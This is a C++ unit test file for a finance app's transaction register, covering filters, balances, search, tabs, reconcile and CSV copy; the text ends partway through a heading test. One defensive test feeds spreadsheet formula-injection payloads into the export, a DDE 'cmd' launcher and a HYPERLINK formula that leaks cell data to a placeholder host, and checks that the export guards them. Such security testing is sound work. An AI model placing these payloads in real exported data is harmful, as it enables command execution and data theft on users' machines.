// The register's rules without a window: date and status filters, rows and
// running balances, tabs, the pick, the search, Reconcile and Copy, and the
// start-up register requests.
#include <gtest/gtest.h>

#include "app/startup.hpp"
#include "support/headless.hpp"
#include "fixtures.hpp"

using namespace regtest;
using model::AccountKind;
using model::Cleared;
using reg::DateFilter;
using reg::StatusFilter;

namespace {

// Rows carry an index into the ledger's transactions rather than an id, so the rows must come from
// this same app, with its transactions not reordered since. Row order is kept and nothing is
// merged: a transfer listed from both of its accounts gives its id twice.
std::vector<uint64_t> ids_of(App& app, const std::vector<reg::Row>& rows) {
    std::vector<uint64_t> out;
    for (const reg::Row& r : rows) out.push_back(app.ledger.transactions[r.index].id);
    return out;
}

}  // namespace

// Each case holds one date and the answer expected from all six date filters, so a change to one
// filter's bounds shows up next to the others. Today is passed in, which keeps the results
// independent of the clock.
TEST(RegisterDates, FiltersAroundTheFifteenthOfMarch) {
    const model::Date today = day(2027, 3, 15);  // 2027 is no leap year
    struct Case {
        model::Date date;
        bool all, this_month, last_month, last30, last90, this_year;
    };
    // The bounds are not symmetric. This Month, Last 30 Days and Last 90 Days have only a lower
    // bound here, so April 10 and even January 2, 2028 pass them. Last Month and This Year are
    // closed at both ends. Ninety days before March 15, 2027 is December 15, 2026, which is why
    // December 14 fails Last 90 Days while December 31 passes.
    const Case cases[] = {
        {day(2027, 3, 1), true, true, false, true, true, true},
        {day(2027, 2, 28), true, false, true, true, true, true},
        {day(2027, 2, 13), true, false, true, true, true, true},   // today minus 30 days
        {day(2027, 2, 12), true, false, true, false, true, true},  // one day earlier
        {day(2027, 4, 10), true, true, false, true, true, true},   // later than today
        {day(2028, 1, 2), true, true, false, true, true, false},   // next year
        {day(2027, 1, 31), true, false, false, false, true, true},
        {day(2026, 12, 31), true, false, false, false, true, false},
        {day(2026, 12, 14), true, false, false, false, false, false},
    };
    for (const Case& c : cases) {
        // The trace adds the case's date to a failure message; without it the six expectations
        // would not tell which row of the table failed.
        SCOPED_TRACE(model::fmt_date(c.date));
        EXPECT_EQ(reg::keeps(DateFilter::AllDates, c.date, today), c.all);
        EXPECT_EQ(reg::keeps(DateFilter::ThisMonth, c.date, today), c.this_month);
        EXPECT_EQ(reg::keeps(DateFilter::LastMonth, c.date, today), c.last_month);
        EXPECT_EQ(reg::keeps(DateFilter::Last30Days, c.date, today), c.last30);
        EXPECT_EQ(reg::keeps(DateFilter::Last90Days, c.date, today), c.last90);
        EXPECT_EQ(reg::keeps(DateFilter::ThisYear, c.date, today), c.this_year);
    }
    // Last month across the turn of the year.
    EXPECT_TRUE(reg::keeps(DateFilter::LastMonth, day(2026, 12, 1), day(2027, 1, 5)));
    // January 1 belongs to the current month when today is January 5, so it must not slip into
    // Last Month, whose range is then the whole of December of the year before.
    EXPECT_FALSE(reg::keeps(DateFilter::LastMonth, day(2027, 1, 1), day(2027, 1, 5)));
    // A leap year's last day is in its year.
    EXPECT_TRUE(reg::keeps(DateFilter::ThisYear, day(2028, 12, 31), day(2028, 2, 29)));
}

TEST(RegisterDates, LabelsAndMenuOrder) {
    // The texts stand in menu order, which date_filter_menu maps to filters. The loop runs to
    // DATE_FILTER_COUNT, so a filter added to the menu needs its label here too, or the loop would
    // read past the end of this array.
    const char* expected[] = {"This Year", "This Month", "Last Month", "Last 30 Days", "Last 90 Days", "All Dates"};
    for (int i = 0; i < reg::DATE_FILTER_COUNT; ++i) EXPECT_STREQ(reg::label(reg::date_filter_menu(i)), expected[i]);
    EXPECT_STREQ(reg::label(StatusFilter::Any), "Any Status");
    // The status filters match exactly one state each, apart from Any. A reconciled transaction is
    // therefore not shown under Cleared, although it was cleared before it was reconciled.
    EXPECT_TRUE(reg::keeps(StatusFilter::Uncleared, Cleared::No));
    EXPECT_FALSE(reg::keeps(StatusFilter::Uncleared, Cleared::Cleared));
    EXPECT_TRUE(reg::keeps(StatusFilter::Reconciled, Cleared::Reconciled));
    EXPECT_FALSE(reg::keeps(StatusFilter::Cleared, Cleared::Reconciled));
}

TEST(RegisterText, TwoDecimalsRoundsToCentsAndNeverShowsMinusZero) {
    struct Case {
        double v;
        const char* text;
    };
    // Halves round away from zero: 0.125 is exact in binary and must give 0.13, where rounding
    // half to even would give 0.12. The sign is decided after rounding, so -0.004 becomes 0.00 but
    // -0.005 becomes -0.01. The value 1e20 is 1e22 cents, more than a 64-bit integer holds, so a
    // plain conversion to integer cents would break on it.
    const Case cases[] = {{0.0, "0.00"},         {-0.0, "0.00"},        {-0.004, "0.00"},     {-0.005, "-0.01"},
                          {30.299999999999997, "30.30"}, {-42.5, "-42.50"}, {1234567.891, "1234567.89"},
                          {0.125, "0.13"},       {1e20, "100000000000000000000.00"}};
    for (const Case& c : cases) EXPECT_EQ(reg::two_decimals(c.v), c.text) << c.v;
}

TEST(RegisterText, AmountTextMatchesTheMoneyText) {
    // The values cover both zeros, amounts around half a cent, a carry into a new thousands group
    // (999.995) and 1e19, which is beyond a signed 64-bit integer even before it is scaled to
    // cents.
    const double values[] = {0, -0.0, 0.004, -0.004, -0.005, 1234.5, -1234.56, 999.995, 1e6, -98765432.1, 1e19, 42};
    for (double v : values) {
        // The longest text here is that of 1e19: 20 digits, 6 separators and 3 characters for the
        // decimals make 29, well within 48. The returned length bounds the string, so the test
        // does not count on a terminating zero.
        char buf[48];
        size_t n = reg::num_into(v, buf);
        EXPECT_EQ(std::string(buf, n), widgets::num(v)) << v;
    }
    // A quote inside the text is doubled and the whole is wrapped in quotes. Empty text still gets
    // its pair, so an empty column reads as empty text and not as a missing value.
    EXPECT_EQ(reg::csv_quote("say \"hi\""), "\"say \"\"hi\"\"\"");
    EXPECT_EQ(reg::csv_quote(""), "\"\"");
}

// The page's rows for a single account must agree with the ledger's own register in order, amount
// and running balance. Transaction 6 belongs to account 2 and moves 30 into account 1, so the
// row's account must be the one being viewed and not the one the transaction is stored under.
TEST(RegisterRows, OneAccountMatchesItsRegister) {
    model::Ledger l = basic_ledger();
    l.transactions.push_back(txn(5, 1, day(2026, 3, 2), "B", "Food", -10));
    l.transactions.push_back(txn(4, 1, day(2026, 3, 2), "A", "Food", -5));
    l.transactions.push_back(txn(6, 2, day(2026, 3, 1), "Move", "", -30, Cleared::No, 1));
    auto app = make(l);
    app->account = 1;
    std::vector<reg::Row> rows = app->all_rows();
    std::vector<model::RegisterRow> expected = app->ledger.register_rows(1);
    ASSERT_EQ(rows.size(), expected.size());
    for (size_t i = 0; i < rows.size(); ++i) {
        EXPECT_EQ(rows[i].index, expected[i].index);
        EXPECT_EQ(rows[i].amount, expected[i].amount);
        EXPECT_EQ(rows[i].balance, expected[i].balance);
        EXPECT_EQ(rows[i].account, 1u);
    }
    // Newest first: the later date, then the larger id.
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{5, 4, 6}));
    EXPECT_EQ(app->visible_rows(true)[2].amount, 30.0) << "the transfer seen from its target";
}

// With all accounts shown, the running balance starts from both openings, 100 + 50 = 150. The
// source side is applied first and gives 120, then the target side brings it back to 150. Newest
// first turns that around, so the target's row comes at the top with 150.
TEST(RegisterRows, TransferBetweenTwoShownAccountsIsListedFromBothSides) {
    model::Ledger l;
    l.accounts.push_back(acct(1, "A", AccountKind::Checking, 100));
    l.accounts.push_back(acct(2, "B", AccountKind::Savings, 50));
    l.transactions.push_back(txn(1, 1, day(2026, 5, 1), "Move", "", -30, Cleared::No, 2));
    auto app = make(l);
    std::vector<reg::Row> rows = app->visible_rows(true);
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows[0].account, 2u);
    EXPECT_EQ(rows[0].amount, 30.0);
    EXPECT_EQ(rows[0].balance, 150.0);
    EXPECT_EQ(rows[1].account, 1u);
    EXPECT_EQ(rows[1].amount, -30.0);
    EXPECT_EQ(rows[1].balance, 120.0);
    EXPECT_EQ(app->shown_rows()->sum, 0.0) << "two items that add nothing";
    // Once only account 1 is in view, the target's side drops out, so the same transfer gives one
    // row and the sum is no longer balanced to zero.
    app->account = 1;
    EXPECT_EQ(app->visible_rows(true).size(), 1u);
    EXPECT_EQ(app->shown_rows()->sum, -30.0);
}

// Four accounts, one of them hidden, are viewed through no scope, a kind, a group and a single
// account. The hidden account's transaction 3 must appear only when that account is opened
// directly.
TEST(RegisterRows, ScopeNarrowsAndHiddenAccountsStayOut) {
    model::Ledger l = basic_ledger();
    l.accounts.push_back(acct(4, "Old", AccountKind::Savings, 1000, true));
    l.transactions.push_back(txn(1, 1, day(2026, 5, 1), "a", "Food", -1));
    l.transactions.push_back(txn(2, 2, day(2026, 5, 2), "b", "Food", -2));
    l.transactions.push_back(txn(3, 4, day(2026, 5, 3), "c", "Food", -3));
    l.transactions.push_back(txn(4, 3, day(2026, 5, 4), "d", "Food", -4));
    auto app = make(l);
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{4, 2, 1}));
    app->scope = RegisterScope::kind(AccountKind::Savings);
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{2}));
    // Savings opens at 50 and transaction 2 takes 2, which leaves 48. Counting the hidden savings
    // account's opening of 1000 as well would give 1048.
    EXPECT_EQ(app->visible_rows(true)[0].balance, 48.0) << "the hidden account's opening is not counted";
    app->scope = RegisterScope::group("Banking");
    EXPECT_EQ(app->visible_rows(true).size(), 3u);
    app->scope = RegisterScope::group("Investing");
    EXPECT_TRUE(app->visible_rows(true).empty());
    app->scope.reset();
    app->account = 4;  // a hidden account's own register still shows
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{3}));
}

// Running balances are worked out before the date filter removes rows. Checking opens at 100, the
// hidden 2025 row takes 40 and the shown one 10, so the balance is 50; filtering first would give
// 90. No filter is set at the start, so this also pins This Year as the initial filter. Tests that
// expect rows without setting a filter need dates in 2026.
TEST(RegisterRows, ThisYearHidesLastYearButKeepsItsEffect) {
    model::Ledger l = basic_ledger();
    l.transactions.push_back(txn(1, 1, day(2025, 12, 30), "old", "Food", -40));
    l.transactions.push_back(txn(2, 1, day(2026, 1, 2), "new", "Food", -10));
    auto app = make(l);
    app->account = 1;
    std::vector<reg::Row> rows = app->visible_rows(true);
    ASSERT_EQ(rows.size(), 1u);
    EXPECT_EQ(rows[0].balance, 50.0);
    app->date_filter = DateFilter::AllDates;
    EXPECT_EQ(app->visible_rows(true).size(), 2u);
}

// An empty ledger must give no rows and a sum of zero. After that, one transaction in each cleared
// state shows that every status filter picks out its own state and nothing else.
TEST(RegisterRows, StatusFilterAndTheEmptyLedger) {
    auto empty = make(model::Ledger{});
    EXPECT_TRUE(empty->visible_rows(true).empty());
    EXPECT_EQ(empty->shown_rows()->sum, 0.0);

    model::Ledger l = basic_ledger();
    l.transactions.push_back(txn(1, 1, day(2026, 5, 1), "a", "Food", -1, Cleared::No));
    l.transactions.push_back(txn(2, 1, day(2026, 5, 2), "b", "Food", -2, Cleared::Cleared));
    l.transactions.push_back(txn(3, 1, day(2026, 5, 3), "c", "Food", -3, Cleared::Reconciled));
    auto app = make(l);
    app->status_filter = StatusFilter::Uncleared;
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{1}));
    app->status_filter = StatusFilter::Cleared;
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{2}));
    app->status_filter = StatusFilter::Reconciled;
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{3}));
}

TEST(RegisterSearch, WhatTheSearchLooksAt) {
    model::Ledger l = basic_ledger();
    model::Transaction coffee = txn(1, 1, day(2026, 5, 1), "STARBUCKS", "Food:Dining", -4.75);
    coffee.memo = "Morning";
    coffee.number = "CHK99";
    l.transactions.push_back(coffee);
    model::Transaction big = txn(2, 1, day(2026, 5, 2), "Landlord", "Rent", -1234);
    l.transactions.push_back(big);
    model::Transaction split = txn(3, 3, day(2026, 5, 3), "Market", "", -30);
    // The parts add up to the transaction's -30. The second part has no category, yet a search for
    // "uncategorized" is expected to find only transaction 5: the search does not apply that label
    // to a blank part.
    split.splits = {{"Food:Groceries", -20, "Weekly"}, {"", -10, ""}};
    l.transactions.push_back(split);
    l.transactions.push_back(txn(4, 1, day(2026, 5, 4), "Move", "", -50, Cleared::No, 2));
    l.transactions.push_back(txn(5, 2, day(2026, 5, 5), "Gift", "", 25));
    auto app = make(l);
    struct Case {
        const char* search;
        std::vector<uint64_t> ids;
    };
    // Matching ignores case and accepts any part of a text. Amounts are searched with their
    // thousands separators, so "1,234" finds the rent of -1234. The transfer's category text names
    // the other account, so each of its two rows answers to a different search.
    const Case cases[] = {
        {"starb", {1}},                  // payee, any case
        {"morning", {1}},                // memo
        {"chk99", {1}},                  // the check number, compared lower-cased on both sides
        {"CHK99", {1}},
        {"k99", {1}},
        {"99", {1}},
        {"dining", {1}},                 // the category path
        {"1,234", {2}},                  // the amount as the table shows it
        {"weekly", {3}},                 // a split's memo
        {"groceries", {3}},              // a split's category
        {"split", {3}},                  // the category column's text
        {"transfer: savings", {4}},      // seen from Checking
        {"transfer: checking", {4}},     // seen from Savings
        {"uncategorized", {5}},
        {"card", {3}},                   // the account's name
        {"-50.00", {4}},
        {"nothing like it", {}},
    };
    for (const Case& c : cases) {
        app->search = c.search;
        std::vector<uint64_t> got = ids_of(*app, app->visible_rows(true));
        // The rows come newest first, and a transfer can match from both of its sides. Sorting
        // puts equal ids next to each other, which std::unique needs, and gives the ascending
        // order used in the table.
        std::sort(got.begin(), got.end());
        got.erase(std::unique(got.begin(), got.end()), got.end());
        EXPECT_EQ(got, c.ids) << c.search;
    }
}

// Spending and income are decided by category and not by sign. Blank and unlisted categories count
// as spending, while transfers count as neither, whether they are marked by the transfer field or
// only by the category's text.
TEST(RegisterTabs, SpendingAndIncomeTests) {
    model::Ledger l = basic_ledger();
    auto app = make(l);
    auto t = [](std::string category, double amount) {
        model::Transaction x = txn(1, 1, day(2026, 1, 1), "p", std::move(category), amount);
        return x;
    };
    EXPECT_TRUE(app->is_spending(t("Food:Groceries", -50)));
    EXPECT_FALSE(app->is_income(t("Food:Groceries", -50)));
    EXPECT_TRUE(app->is_spending(t("Food:Groceries", 30))) << "a refund is spending";
    EXPECT_TRUE(app->is_income(t("Salary", -5))) << "the sign plays no part";
    EXPECT_TRUE(app->is_spending(t("", -5)));
    EXPECT_TRUE(app->is_spending(t("Not Listed", -5)));
    // Transfers are also recognized by category text alone: the word with or without an account
    // after it, in either case, a credit card payment, or an account name in square brackets.
    for (const char* transfer : {"Transfer", "transfer:savings", "Credit Card Payment", "[Savings]"}) {
        EXPECT_FALSE(app->is_spending(t(transfer, -5))) << transfer;
        EXPECT_FALSE(app->is_income(t(transfer, -5))) << transfer;
    }
    model::Transaction split = t("", -10);
    // A split is judged by its parts, so one with both a Food and a Salary part belongs to both
    // tabs. The transaction's own category is blank and does not decide it.
    split.splits = {{"Food", -5, ""}, {"Salary", 10, ""}, {"", -15, ""}};
    EXPECT_TRUE(app->is_spending(split));
    EXPECT_TRUE(app->is_income(split));
    // The transfer field outranks the category: Salary would make this income, but a linked target
    // account takes it out of both tabs.
    model::Transaction transfer = t("Salary", 10);
    transfer.transfer = 2;
    EXPECT_FALSE(app->is_spending(transfer));
    EXPECT_FALSE(app->is_income(transfer));

    // The chart groups by the part before the first colon, so ":odd" gives an empty name and not
    // "Uncategorized". That label is for a category that is blank as a whole, while part_name
    // keeps the full path.
    EXPECT_EQ(app->chart_name(t("Food:Groceries", -1), 1), "Food");
    EXPECT_EQ(app->chart_name(t("", -1), 1), "Uncategorized");
    EXPECT_EQ(app->chart_name(t(":odd", -1), 1), "");
    EXPECT_EQ(App::part_name(""), "Uncategorized");
    EXPECT_EQ(App::part_name("Food:Dining"), "Food:Dining");
}

// The tab is applied first and the chart's pick narrows what is left. Here the fields are set
// directly, so the pick stays when the view changes; going through apply_band_requests would drop
// it.
TEST(RegisterTabs, TabsAndPickNarrowTheRows) {
    model::Ledger l = basic_ledger();
    l.transactions.push_back(txn(1, 1, day(2026, 5, 1), "Shop", "Food", -5));
    l.transactions.push_back(txn(2, 1, day(2026, 5, 2), "Job", "Salary", 100));
    model::Transaction split = txn(3, 1, day(2026, 5, 3), "Mixed", "", -30);
    split.splits = {{"Food:Groceries", -20, ""}, {"", -10, ""}};
    l.transactions.push_back(split);
    l.transactions.push_back(txn(4, 1, day(2026, 5, 4), "Lunch", "Food:Dining", -7));
    l.transactions.push_back(txn(5, 1, day(2026, 5, 5), "Move", "", -50, Cleared::No, 2));
    l.transactions.push_back(txn(6, 1, day(2026, 5, 6), "Nothing", "", -3));
    auto app = make(l);
    app->account = 1;
    app->register_view = RegisterView::Spending;
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{6, 4, 3, 1}));
    app->register_view = RegisterView::Income;
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{2}));
    app->register_view = RegisterView::Spending;
    // The pick takes in subcategories and the parts of splits: transaction 4 is Food:Dining and
    // transaction 3 has a Food:Groceries part. Passing false to visible_rows leaves the pick out,
    // so all four spending rows remain for the chart.
    app->chart_pick = "Food";
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{4, 3, 1}));
    EXPECT_EQ(app->visible_rows(false).size(), 4u) << "the chart still sees every category";
    // Unlike the search, the pick does treat a split's blank part as uncategorized, so transaction
    // 3 is listed beside transaction 6. The same split can also be picked by its own label, as the
    // next pick shows.
    app->chart_pick = "Uncategorized";
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{6, 3}));
    app->chart_pick = "\u2014 Split \u2014";
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{3}));
    // The Spending tab leaves transfers out, so a pick that names one can only find rows on the
    // Transactions tab.
    app->register_view = RegisterView::Transactions;
    app->chart_pick = "Transfer: Savings";
    EXPECT_EQ(ids_of(*app, app->visible_rows(true)), (std::vector<uint64_t>{5}));
}

// Band requests are filled in by the caller and applied in one step. Clearing resets the filters,
// the search and the pick, but must leave the tab and the account alone, since these say where the
// user is and not what is filtered out.
TEST(RegisterBand, ClearFiltersAndTabsKeepWhatTheyShould) {
    auto app = make(basic_ledger());
    app->account = 2;
    app->register_view = RegisterView::Income;
    app->date_filter = DateFilter::LastMonth;
    app->status_filter = StatusFilter::Cleared;
    app->search = "x";
    app->chart_pick = "Salary";
    App::BandRequests clear;
    clear.clear = true;
    app->apply_band_requests(clear);
    EXPECT_EQ(app->date_filter, DateFilter::AllDates) << "not the initial This Year";
    EXPECT_EQ(app->status_filter, StatusFilter::Any);
    EXPECT_EQ(app->search, "");
    EXPECT_EQ(app->chart_pick, std::nullopt);
    EXPECT_EQ(app->register_view, RegisterView::Income);
    EXPECT_EQ(app->account, 2u);

    app->chart_pick = "Salary";
    App::BandRequests same;
    // Asking for the tab that is already open must not count as a change, or clicking it would
    // lose the pick. Moving to another tab does drop it, since a Salary pick would leave Spending
    // empty.
    same.tab = RegisterView::Income;
    app->apply_band_requests(same);
    EXPECT_EQ(app->chart_pick, "Salary") << "the current tab changes nothing";
    App::BandRequests other;
    other.tab = RegisterView::Spending;
    app->apply_band_requests(other);
    EXPECT_EQ(app->register_view, RegisterView::Spending);
    EXPECT_EQ(app->chart_pick, std::nullopt);

    // Choosing a group replaces the single account, and the selected transaction is dropped along
    // with it, so no selection is left over from the earlier view.
    App::BandRequests group;
    group.scope = RegisterScope::group("Banking");
    app->selected_txn = 9;
    app->apply_band_requests(group);
    EXPECT_EQ(app->account, std::nullopt);
    EXPECT_EQ(app->scope, RegisterScope::group("Banking"));
    EXPECT_EQ(app->selected_txn, std::nullopt);
}

TEST(RegisterTools, CountsOfOneTakeTheSingular) {
    struct Case {
        size_t rows;
        double sum;
        const char* text;
    };
    const Case cases[] = {
        {0, 0, "0 items (0.00)"},
        {1, -4.5, "1 item (-4.50)"},
        {2, 30, "2 items (30.00)"},
        {12, -1234.56, "12 items (-1,234.56)"},
    };
    for (const Case& c : cases) EXPECT_EQ(reg::count_text(c.rows, c.sum), c.text);

    // Reconciling one transaction.
    model::Ledger l = basic_ledger();
    // Checking opens at 100 and the one cleared transaction takes 1, which gives the 99.00 in the
    // message. The wording must turn singular here just as it does in the count text.
    l.transactions.push_back(txn(1, 1, day(2026, 5, 1), "a", "Food", -1, Cleared::Cleared));
    auto app = make(l);
    app->account = 1;
    app->reconcile();
    EXPECT_EQ(app->status, "Reconciled 1 transaction. Cleared balance $99.00.");
}

// Transactions 1, 2 and 3 are reconciled; 3 is stored under account 2 but moves 3 into account 1.
// The cleared balance is 100 - 1 - 2 + 3 - 5 = 95: the already reconciled 5 still counts toward
// it, and the uncleared 4 does not.
TEST(RegisterTools, ReconcileCountsOnlyClearedOnesOfTheAccount) {
    model::Ledger l = basic_ledger();
    l.transactions.push_back(txn(1, 1, day(2026, 5, 1), "a", "Food", -1, Cleared::Cleared));
    l.transactions.push_back(txn(2, 1, day(2026, 5, 2), "b", "Food", -2, Cleared::Cleared));
    l.transactions.push_back(txn(3, 2, day(2026, 5, 3), "c", "", -3, Cleared::Cleared, 1));  // into account 1
    l.transactions.push_back(txn(4, 1, day(2026, 5, 4), "d", "Food", -4, Cleared::No));
    l.transactions.push_back(txn(5, 1, day(2026, 5, 5), "e", "Food", -5, Cleared::Reconciled));
    l.transactions.push_back(txn(6, 2, day(2026, 5, 6), "f", "Food", -6, Cleared::Cleared));
    auto app = make(l);
    app->account = 1;
    app->search = "nothing matches";  // filters play no part
    uint64_t before = app->revision;
    app->reconcile();
    EXPECT_EQ(app->status, "Reconciled 3 transactions. Cleared balance $95.00.");
    EXPECT_TRUE(app->dirty);
    EXPECT_GT(app->revision, before);
    EXPECT_EQ(app->ledger.transactions[3].cleared, Cleared::No);
    EXPECT_EQ(app->ledger.transactions[5].cleared, Cleared::Cleared) << "another account's";
    // Resetting the flag lets the second call show that a run with nothing to reconcile changes
    // only the status text and does not mark the ledger as needing a save.
    app->dirty = false;
    app->reconcile();
    EXPECT_EQ(app->status, "Nothing to reconcile: mark transactions cleared first by clicking their dots.");
    EXPECT_FALSE(app->dirty);
}

// The rows are copied in the order shown, with amounts free of thousands separators. The three
// shown accounts open at 100 + 50 - 20 = 130, so the purchase leaves 130 - 1234.50 = -1104.50. The
// transfer then goes to -1114.50 and back. The transaction of the unknown account 9 is neither
// listed nor counted while all accounts are shown.
TEST(RegisterTools, CopyWritesTheShownRowsAsQuotedText) {
    model::Ledger l = basic_ledger();
    model::Transaction quote = txn(1, 1, day(2026, 3, 14), "Joe \"The\" Shop", "Food:Dining", -1234.5);
    quote.number = "101";
    quote.memo = "line\nbreak";
    l.transactions.push_back(quote);
    l.transactions.push_back(txn(2, 9, day(2026, 3, 15), "Ghost", "", 0.004));  // no such account
    l.transactions.push_back(txn(3, 1, day(2026, 3, 16), "Move", "", -10, Cleared::No, 2));
    auto app = make(l);
    std::string copied;
    // The clipboard is a replaceable function of the app, so the test can catch the text without
    // touching the system's clipboard.
    app->desktop.set_clipboard = [&](const std::string& text) { copied = text; };
    app->copy_shown();
    EXPECT_EQ(copied,
              "Date,Check,Payee,Category,Memo,Amount,Balance,Account\n"
              "03/16/2026,\"\",\"Move\",\"Transfer: Checking\",\"\",10.00,-1104.50,\"Savings\"\n"
              "03/16/2026,\"\",\"Move\",\"Transfer: Savings\",\"\",-10.00,-1114.50,\"Checking\"\n"
              "03/14/2026,\"101\",\"Joe \"\"The\"\" Shop\",\"Food:Dining\",\"line\nbreak\",-1234.50,-1104.50,"
              "\"Checking\"\n");
    EXPECT_EQ(app->status, "Copied the shown transactions. Paste them into a spreadsheet.");
    app->account = 9;  // an account that is gone: "(deleted)"
    app->copy_shown();
    EXPECT_NE(copied.find("03/15/2026,\"\",\"Ghost\",\"Uncategorized\",\"\",0.00,0.00,\"(deleted)\"\n"),
              std::string::npos)
        << copied;
    // With no rows left, the heading line is still copied, so the clipboard is replaced and does
    // not keep the earlier text.
    app->search = "no row has this";
    app->copy_shown();
    EXPECT_EQ(copied, "Date,Check,Payee,Category,Memo,Amount,Balance,Account\n");
}

// Texts a statement brought in that a spreadsheet would read as formulas
// reach the clipboard with an apostrophe inside their quotes, in every text
// column; dates, amounts and balances stay numbers, and the ledger keeps the
// texts as they came.
TEST(RegisterTools, CopyGuardsTextsASpreadsheetWouldReadAsFormulas) {
    model::Ledger l = basic_ledger();
    // The texts of this test put each guarded leading character in some column: an at sign in the
    // account, a minus in the category, a plus in the check number, an equals sign in the payees,
    // and a tab and a carriage return in the memos. "Food" must come through unchanged.
    l.accounts[0].name = "@Checking";
    l.categories.push_back({"-Misc", model::CatKind::Expense});
    const std::string link = "=HYPERLINK(\"http://x?\"&A1,\"x\")";
    const std::string cmd = "=cmd|' /C calc'!A0";
    model::Transaction a = txn(1, 1, day(2026, 3, 14), link, "-Misc", -112.5);
    a.number = "+1";
    a.memo = "\tfrom the bank";
    model::Transaction b = txn(2, 1, day(2026, 3, 15), cmd, "Food", -2);
    b.memo = "\rsecond";
    l.transactions = {a, b};
    auto app = make(l);
    app->account = 1;
    std::string copied;
    app->desktop.set_clipboard = [&](const std::string& text) { copied = text; };
    app->copy_shown();
    // The apostrophe goes in front of the text and inner quotes are still doubled. Amounts such as
    // -112.50 also begin with a minus but stay unquoted and unguarded. Checking opens at 100, so
    // the balances are -12.50 and then -14.50.
    EXPECT_EQ(copied,
              "Date,Check,Payee,Category,Memo,Amount,Balance,Account\n"
              "03/15/2026,\"\",\"'=cmd|' /C calc'!A0\",\"Food\",\"'\rsecond\",-2.00,-14.50,\"'@Checking\"\n"
              "03/14/2026,\"'+1\",\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"x\"\")\",\"'-Misc\",\"'\tfrom the bank\","
              "-112.50,-12.50,\"'@Checking\"\n");
    EXPECT_EQ(app->ledger.transactions[0].payee, link);
    EXPECT_EQ(app->ledger.transactions[0].number, "+1");
    EXPECT_EQ(app->ledger.transactions[0].category, "-Misc");
    EXPECT_EQ(app->ledger.transactions[1].payee, cmd);
    EXPECT_EQ(app->ledger.accounts[0].name, "@Checking");
}

// Requests are passed to make as environment values and have been carried out by the time it
// returns. They count rows and not transactions, so the transfer takes up two places in the list:
// "select" takes the third row and "edit" the fourth.
TEST(RegisterStartup, EditRequestsWorkOnTheShownRows) {
    model::Ledger l = basic_ledger();
    l.transactions.push_back(txn(1, 1, day(2026, 5, 1), "a", "Food", -1));
    l.transactions.push_back(txn(2, 1, day(2026, 5, 2), "", "Food", -2));
    l.transactions.push_back(txn(3, 1, day(2026, 5, 3), "c", "", -3, Cleared::No, 2));
    {
        auto app = make(l, {{"TESSARY_EDIT", "select"}});
        // Newest first: 3 (from Savings), 3 (from Checking), 2, 1.
        EXPECT_EQ(app->selected_txn, 2u);
        EXPECT_EQ(app->selected_account, 1u);
    }
    {
        // The transfer's first row is its Savings side, so the selected account is 2, although the
        // transaction is stored under account 1. The selection needs both values to tell the two
        // rows apart.
        auto app = make(l, {{"TESSARY_EDIT", "select_transfer"}});
        EXPECT_EQ(app->selected_txn, 3u);
        EXPECT_EQ(app->selected_account, 2u);
    }
    {
        auto app = make(l, {{"TESSARY_EDIT", "edit"}});
        EXPECT_EQ(app->selected_txn, 1u);
        ASSERT_TRUE(app->form);
        EXPECT_EQ(app->form->mode, entry::Mode::edit_of(1));
    }
    {
        auto app = make(l, {{"TESSARY_EDIT", "split"}});
        // The first row that is no transfer and has a payee.
        EXPECT_EQ(app->selected_txn, 1u);
        ASSERT_TRUE(app->form);
        EXPECT_TRUE(app->form->show_splits);
    }
    {
        auto app = make(l, {{"TESSARY_EDIT", "new"}});
        ASSERT_TRUE(app->form);
        EXPECT_FALSE(app->form->mode.edit);
    }
    // With three transactions on one date, the ids decide the order 3, 2, 1. The third row exists,
    // so "select" works, but "edit" finds no fourth row and must open no form.
    model::Ledger three = basic_ledger();
    for (uint64_t i = 1; i <= 3; ++i) three.transactions.push_back(txn(i, 1, day(2026, 5, 1), "p", "Food", -1));
    auto edit3 = make(three, {{"TESSARY_EDIT", "edit"}});
    EXPECT_FALSE(edit3->form) << "fewer than four rows";
    auto select3 = make(three, {{"TESSARY_EDIT", "select"}});
    EXPECT_EQ(select3->selected_txn, 1u) << "the last of three";
}

// The heading is made of texts and a figure that depend on the account, the scope and the bank
// link. An empty ledger must still give a full heading, with a plain zero in the neutral amount
// colour.
TEST(RegisterHeading, TitlesSubtitlesAndFigures) {
    auto none = make(model::Ledger{});
    App::HeadingTexts h = none->register_heading_texts();
    EXPECT_EQ(h.title, "All Transactions");
    EXPECT_EQ(h.subtitle, "Account Group (0 accounts)");
    EXPECT_EQ(model::money(h.figure), "$0.00");
    EXPECT_EQ(h.caption, "Total");
    EXPECT_EQ(widgets::amount_colour(h.figure), widgets::AMOUNT);

    model::Ledger l = basic_ledger();
    // The card opens at -20. Only the first purchase is cleared, so the cleared balance is -120,
    // while the figure takes in both and is -125.
    l.transactions.push_back(txn(1, 3, day(2026, 5, 1), "Card", "Food", -100, Cleared::Cleared));
    l.transactions.push_back(txn(2, 3, day(2026, 5, 2), "Card", "Food", -5));
    l.plaid.items.push_back({"item-1", "First Bank", "", std::string("2026-06-01 10:00"), std::nullopt});
    // The link is keyed by the ledger's account id and names its bank item by the item's id; the
    // heading takes the bank's name from that item and the last digits from the link.
    l.plaid.links[3] = {"item-1", "acc-1", "Card", "1234"};
    auto app = make(l);
    app->account = 3;
    h = app->register_heading_texts();
    EXPECT_EQ(h.title, "Card");
    EXPECT_EQ(h.subtitle, "Credit Card account  \u00b7  cleared balance -$120.00  \u00b7  Connected to First Bank "
                          "\u2022\u20221234  \u00b7  updated 2026-06-01 10:00");
